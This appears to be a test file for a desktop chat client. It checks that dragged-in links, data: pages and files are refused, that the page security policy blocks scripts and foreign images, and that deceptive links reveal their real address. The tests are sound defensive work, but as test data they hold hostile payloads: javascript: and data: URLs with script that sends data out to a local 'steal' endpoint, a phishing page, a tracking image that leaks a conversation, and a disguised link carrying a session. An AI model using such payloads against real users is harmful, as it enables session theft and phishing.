// What crosses the window's edges in the real program, against the platform simulator: links,
// a data: page and a file dragged from a second program and dropped onto the window never move
// it or run there, and the session stays as it was; the policy of the program's documents alone,
// with no other defence in the way, keeps out a javascript: address, inline script, eval and a
// foreign image; an answer's foreign image is never fetched, and a link shows the address it
// really goes to.
import { test } from 'node:test';
import assert from 'node:assert/strict';
import { execFileSync, spawn } from 'node:child_process';
import { mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { createServer } from 'node:http';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { pathToFileURL } from 'node:url';
import { isConversationList } from '../../sim/test/lib/requestLog.mjs';
import { accessibleNames, findWindow, resizeWindow, startApp, waitFor } from './desktop_app.mjs';
import { simulatorSuite } from './simulator_suite.mjs';

const program = process.env.EDGES_APP;
const namesTool = process.env.ACCESSIBLE_NAMES;
const suite = simulatorSuite();

// The drag source's window, clear of the program's window at the top left.
const SOURCE = { x: 1060, y: 800 };

/** The shown window of the program with process id `pid`, apart from those of earlier programs. */
function windowOf(pid) {
  try {
    const ids = execFileSync(
      'xdotool',
      ['search', '--onlyvisible', '--pid', String(pid), '--name', '^Tovra Lumentrix$'],
      { encoding: 'utf8' },
    );
    return ids.trim().split('\n').filter(Boolean)[0] ?? null;
  } catch {
    return null;
  }
}

/** Starts the program and waits for it to be signed in and to show its window. */
async function startSignedIn() {
  const listsBefore = suite.requests().filter(isConversationList).length;
  const app = suite.startApp(program);
  await waitFor(() => suite.requests().filter(isConversationList).length > listsBefore, {
    timeout: 60_000,
    what: 'the conversation list request',
  });
  await waitFor(() => app.log().includes('Successfully completed save_tokens command'), { what: 'saved tokens' });
  const window = await waitFor(() => windowOf(app.child.pid), { what: 'the window' });
  resizeWindow(window, 1200, 900);
  return { app, window };
}

/** Waits for the window to show an object that `match` accepts, and answers it. */
async function waitForShown(app, match, what) {
  try {
    return await waitFor(() => accessibleNames(namesTool, app.child.pid).find(match), { what });
  } catch (error) {
    console.log(
      accessibleNames(namesTool, app.child.pid)
        .map((n) => `${n.role}\t${n.name}\t${n.description}`)
        .join('\n'),
    );
    throw error;
  }
}

/** Drags `text` from a second program onto the window's middle and answers "dropped" or "refused". */
async function dropOnto(text, { file = false } = {}) {
  const source = spawn(
    process.env.DRAG_SOURCE,
    [...(file ? ['--file'] : []), String(SOURCE.x), String(SOURCE.y), text],
    {
      stdio: ['ignore', 'pipe', 'inherit'],
    },
  );
  let said = '';
  source.stdout.on('data', (chunk) => (said += chunk));
  const ended = new Promise((resolve) => source.on('exit', resolve));
  try {
    await waitFor(() => findWindow('Drag source'), { what: 'the drag source' });
    const steps = [];
    for (let i = 1; i <= 12; i++)
      steps.push('mousemove', String(SOURCE.x + 100 - i * 55), String(SOURCE.y + 100 - i * 45), 'sleep', '0.05');
    execFileSync('xdotool', [
      'mousemove',
      '--sync',
      String(SOURCE.x + 100),
      String(SOURCE.y + 100),
      'mousedown',
      '1',
      'mousemove',
      String(SOURCE.x + 110),
      String(SOURCE.y + 110),
      'sleep',
      '0.2',
      ...steps,
      'sleep',
      '0.3',
      'mouseup',
      '1',
    ]);
    await waitFor(() => said.trim(), { timeout: 30_000, what: `the end of the drag of ${text}` });
    return said.trim();
  } finally {
    if (source.exitCode === null) source.kill();
    await ended;
  }
}

test('links, a data: page and a file dropped onto the window never move it or run; the session stays', async () => {
  const app = suite.startApp(program);
  await waitFor(() => suite.requests().some(isConversationList), {
    timeout: 60_000,
    what: 'the conversation list request',
  });
  await waitFor(() => app.log().includes('Successfully completed save_tokens command'), { what: 'saved tokens' });
  const window = await waitFor(() => findWindow(), { what: 'the window' });
  resizeWindow(window, 1000, 760);
  const pid = app.child.pid;
  const tokens = () => readFileSync(`${app.dataDir}/tokens.json`, 'utf8');
  const tokensBefore = tokens();
  const base = suite.sim.baseUrl;
  const steal = (kind) => `${base}/source-pages/vol?drop=${kind}`;
  const page = suite.file('dropped.html', `<!doctype html><script>fetch(${JSON.stringify(steal('file'))})</script>`);

  const drops = [
    [
      'javascript:',
      `javascript:fetch(${JSON.stringify(steal('script'))}+'&t='+encodeURIComponent(localStorage.length));void 0`,
      {},
    ],
    ['http', `${base}/source-pages/hameconnage.html?drop=http`, {}],
    [
      'data:',
      `data:text/html,<script>fetch(${JSON.stringify(steal('data'))})</script><form><input type=password></form>`,
      {},
    ],
    ['file', pathToFileURL(page).href, { file: true }],
  ];
  for (const [kind, text, options] of drops) {
    assert.equal(await dropOnto(text, options), 'refused', `the window takes no ${kind} drop`);
  }

  // The window still shows the application and answers: a question asked now gets its answer.
  await suite.ask(app, window, 'Toujours là ?');
  await waitFor(() => accessibleNames(namesTool, pid).some((node) => node.name === 'Message'), {
    what: 'the chat input',
  });
  for (const path of ['/source-pages/vol', '/source-pages/hameconnage.html'])
    assert.deepEqual(suite.requests({ path }), [], `nothing dropped reached ${path}`);
  assert.equal(tokens(), tokensBefore, 'the session is untouched');
  // Its window would take the keys typed for the next tests' programs.
  await app.stop();
});

test("the documents' policy alone stops a javascript: address, inline script, eval and a foreign image", async () => {
  const seen = [];
  const server = createServer((req, res) => {
    seen.push(req.url);
    if (req.url === '/framing.html') {
      res.writeHead(200, { 'Content-Type': 'text/html' });
      res.end(`<!doctype html><iframe src="velto://localhost/"></iframe><script>
        fetch('/report/framing-ran');
      </script>`);
      return;
    }
    res.writeHead(200, { 'Access-Control-Allow-Origin': '*', 'Content-Type': 'text/plain' }).end('ok');
  });
  await new Promise((resolve) => server.listen(0, resolve));
  const { port } = server.address();
  const dir = mkdtempSync(join(tmpdir(), 'velto-policy-'));
  const envJs = join(dir, 'env.js');
  // The collector is a service of the page; the probe takes "localhost" for an origin foreign to it.
  writeFileSync(envJs, `window.collector = 'http://127.0.0.1:${port}';`);
  const app = startApp(process.env.POLICY_APP, { env: { TOVRA_TEST_ENV_JS: envJs } });
  try {
    await waitFor(() => seen.find((url) => url.startsWith('/report/done-')), {
      timeout: 60_000,
      what: "the page's report",
    });
    await waitFor(() => seen.includes('/report/framing-ran'), { timeout: 60_000, what: 'the framing page' });
    assert.ok(seen.includes('/report/done-error'), 'the foreign image did not load');
    for (const url of ['/report/script-address', '/report/inline-script', '/report/eval'])
      assert.ok(!seen.includes(url), `${url} never came`);
    assert.ok(!seen.some((url) => url.startsWith('/foreign.png')), 'the foreign image was never asked for');
  } finally {
    await app.stop();
    server.close();
    rmSync(dir, { recursive: true, force: true });
  }
});

test('an image of a foreign server in an answer is never asked for and shows as a link to it; the platform image loads', async () => {
  const seen = [];
  const server = createServer((req, res) => {
    seen.push(req.url);
    res.writeHead(404).end();
  });
  await new Promise((resolve) => server.listen(0, '127.0.0.1', resolve));
  const foreign = `http://127.0.0.1:${server.address().port}`;
  const { app, window } = await startSignedIn();
  try {
    suite.sim.switches.set({ answer: 'foreignImage', foreignOrigin: foreign });
    await suite.ask(app, window, 'Montre les images');
    await waitForShown(app, (node) => node.role === 'image' && node.name === 'ici', 'the platform image');
    await waitFor(() => suite.sim.services.chat.imageRequests().includes('/chat-images/ici.png'), {
      what: 'the platform image request',
    });
    const link = await waitForShown(
      app,
      (node) => node.role === 'link' && node.name === 'ailleurs',
      'the foreign image as a link',
    );
    assert.ok(
      link.description.includes(`${foreign}/espion.png?conversation=secret`),
      `the link shows its address: ${link.description}`,
    );
    assert.deepEqual(seen, [], 'the foreign server was never asked');
  } finally {
    suite.sim.switches.clear();
    await app.stop();
    server.close();
  }
});

test('a link whose text reads another address shows the address it goes to', async () => {
  const { app, window } = await startSignedIn();
  try {
    suite.sim.switches.set({ answer: 'disguisedLink' });
    await suite.ask(app, window, 'Où me connecter ?');
    const link = await waitForShown(
      app,
      (node) => node.role === 'link' && node.name === 'https://aide.tovra.test/connexion',
      'the link',
    );
    assert.ok(link.description.includes('https://piege.test/vol?session=abc'), `its real address: ${link.description}`);
  } finally {
    suite.sim.switches.clear();
    await app.stop();
  }
});
